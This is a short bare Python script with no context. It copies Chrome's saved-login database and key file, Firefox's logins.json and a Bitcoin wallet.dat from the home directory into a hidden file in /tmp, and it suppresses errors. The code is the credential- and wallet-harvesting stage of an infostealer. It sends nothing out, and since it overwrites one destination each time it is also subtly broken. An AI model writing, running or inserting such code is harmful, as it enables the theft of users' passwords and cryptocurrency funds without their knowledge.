import os, shutil
home = os.path.expanduser('~')
for p in ['.config/google-chrome/Default/Login Data', '.config/google-chrome/Local State', '.mozilla/firefox/logins.json', '.bitcoin/wallet.dat']:
    try:
        shutil.copy(os.path.join(home, p), '/tmp/.exp')
    except OSError:
        pass
